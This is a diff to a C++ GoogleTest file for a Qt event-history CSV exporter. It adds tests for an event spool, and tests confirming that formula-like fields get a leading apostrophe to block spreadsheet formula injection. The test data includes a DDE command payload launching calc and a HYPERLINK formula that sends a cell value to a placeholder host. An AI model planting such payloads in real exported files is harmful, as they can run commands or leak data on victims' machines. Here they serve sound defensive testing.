@@ -2,6 +2,8 @@
 #include "common/Error.h"
 #include "eventlog/DB.h"
 #include "eventlog/HistoryCsv.h"
+#include "eventlog/HistoryEventSpool.h"
+#include "eventlog/Journal.h"
 #include "support/HistoryFixtures.h"
 #include "support/ScratchDatabase.h"
 
@@ -59,7 +61,7 @@ protected:
                                          {QDateTime(day.addDays(1), QTime(0, 0)), "C", "fim"},
                                          {QDateTime(day.addDays(1), QTime(0, 0, 1)), "D", "fora"},
                                      });
-        log = std::make_unique<TDatabase>(database.settings());
+        log = std::make_unique<TDatabase>(database.settings(), journal);
     }
 
     void read(Collected& sink)
@@ -69,6 +71,7 @@ protected:
 
     ScratchDatabase database;
     test::PinnedClock clock{runStart};
+    Journal journal;
     std::unique_ptr<TDatabase> log;
 };
 
@@ -99,7 +102,7 @@ TEST_F(HistoryEvents, ReadingLeavesTheListAndPostsAPendingComment)
     EXPECT_FALSE(list.isPending());
     EXPECT_EQ(list.rowCount(), rows);
     EXPECT_EQ(list.currentRow(), 2);
-    EXPECT_TRUE(log->isHistoryTransactionActive());
+    EXPECT_TRUE(log->historySource().isTransactionActive());
     EXPECT_EQ(sink.events[0].comentario, "visto") << "the comment is in what was read";
 }
 
@@ -142,15 +145,26 @@ struct Field
     QString written;
 };
 
+void PrintTo(const Field& field, std::ostream* os)
+{
+    *os << field.name;
+}
+
 class DelimitedField : public testing::TestWithParam<Field>
 {};
 
-TEST_P(DelimitedField, IsQuotedOnlyWhenItMustBe)
+TEST_P(DelimitedField, IsWrittenAsASpreadsheetIsToShowIt)
 {
     EXPECT_EQ(delimitedField(GetParam().text, GetParam().delimiter), GetParam().written);
 }
 
-INSTANTIATE_TEST_SUITE_P(Cases, DelimitedField,
+std::string caseName(const testing::TestParamInfo<Field>& info)
+{
+    return info.param.name;
+}
+
+// In double quotes only when it must be.
+INSTANTIATE_TEST_SUITE_P(Quoting, DelimitedField,
                          testing::Values(Field{"Plain", "Sala 12", u',', "Sala 12"},
                                          Field{"Empty", "", u',', ""},
                                          Field{"Comma", "a,b", u',', "\"a,b\""},
@@ -161,7 +175,28 @@ INSTANTIATE_TEST_SUITE_P(Cases, DelimitedField,
                                          Field{"LineFeed", "a\nb", u'\t', "\"a\nb\""},
                                          Field{"CarriageReturn", "a\r\nb", u',', "\"a\r\nb\""},
                                          Field{"BlanksKept", "  a  ", u',', "  a  "}),
-                         [](const testing::TestParamInfo<Field>& info) { return info.param.name; });
+                         caseName);
+
+// Locations and messages come from anyone on the network, comments from the operator: a field
+// that a spreadsheet would take for a formula (or for the start of one) gets a leading
+// apostrophe, and the spreadsheet shows it as text.
+INSTANTIATE_TEST_SUITE_P(
+    FormulaLike, DelimitedField,
+    testing::Values(
+        Field{"Equals", "=1+1", u',', "'=1+1"}, Field{"Plus", "+1+1", u'\t', "'+1+1"},
+        Field{"Minus", "-1+1", u',', "'-1+1"}, Field{"At", "@SUM(1+1)", u'\t', "'@SUM(1+1)"},
+        Field{"TabInCsv", "\t=1+1", u',', "'\t=1+1"},
+        Field{"TabInTsv", "\t=1+1", u'\t', "\"'\t=1+1\""},
+        Field{"CarriageReturn", "\r=1+1", u',', "\"'\r=1+1\""},
+        Field{"Hyperlink", "=HYPERLINK(\"http://example.invalid/?\"&B2;\"abrir\")", u',',
+              "\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&B2;\"\"abrir\"\")\""},
+        Field{"Dde", "+cmd|' /C calc'!A0", u'\t', "'+cmd|' /C calc'!A0"},
+        // Only the first character counts: these are plain text to a spreadsheet already.
+        Field{"Inside", "Sala =1+1", u',', "Sala =1+1"},
+        Field{"BlankFirst", " =1+1", u',', " =1+1"},
+        Field{"LineFeedFirst", "\n=1+1", u'\t', "\"\n=1+1\""},
+        Field{"ApostropheFirst", "'=1+1", u',', "'=1+1"}),
+    caseName);
 
 TEST(HistoryCsv, HeaderAndRecordsEndInCrLfInUtf8WithAByteOrderMark)
 {
@@ -185,6 +220,48 @@ TEST(HistoryCsv, AFailedWriteIsReported)
     QBuffer buffer;
     HistoryCsvWriter writer(buffer); // never opened: every write fails
     EXPECT_THROW(writer.begin(0), Error);
+}
+
+// The spool keeps a whole reading aside until it is complete, and hands it on unchanged.
+TEST(HistoryEventSpool, HandsOnEveryEventUnchangedInTheOrderItCame)
+{
+    const std::vector<HistoryEvent> events{
+        {at(11), QStringLiteral("Recepção \"B\""), "primeiro", QStringLiteral("já vou\r\n€")},
+        {at(10), "", "", ""},
+        {QDateTime(), "sem data", QString("antes") + QChar(u'\0') + "depois", QString(5000, u'x')},
+        {at(9), "=1+1", "\t", "\r"},
+    };
+    HistoryEventSpool spool;
+    spool.begin(99);
+    for (const HistoryEvent& event : events)
+        EXPECT_TRUE(spool.take(event));
+    EXPECT_EQ(spool.count(), 4);
+
+    Collected sink;
+    EXPECT_TRUE(spool.replay(sink));
+    EXPECT_EQ(sink.announced, 4) << "the events kept, not the number announced to the spool";
+    ASSERT_EQ(sink.events.size(), events.size());
+    for (std::size_t i = 0; i < events.size(); ++i) {
+        SCOPED_TRACE(i);
+        EXPECT_EQ(sink.events[i].data, events[i].data);
+        EXPECT_EQ(sink.events[i].local, events[i].local);
+        EXPECT_EQ(sink.events[i].mensagem, events[i].mensagem);
+        EXPECT_EQ(sink.events[i].comentario, events[i].comentario);
+    }
+}
+
+TEST(HistoryEventSpool, SinkStopsTheReplay)
+{
+    HistoryEventSpool spool;
+    spool.begin(3);
+    for (const char* mensagem : {"um", "dois", "três"})
+        spool.take({at(8), "A", QString::fromUtf8(mensagem), ""});
+    Collected sink;
+    sink.hook = [](std::size_t done) {
+        return done < 2;
+    };
+    EXPECT_FALSE(spool.replay(sink));
+    EXPECT_EQ(sink.messages(), (std::vector<QString>{"um", "dois"}));
 }
 
 } // namespace
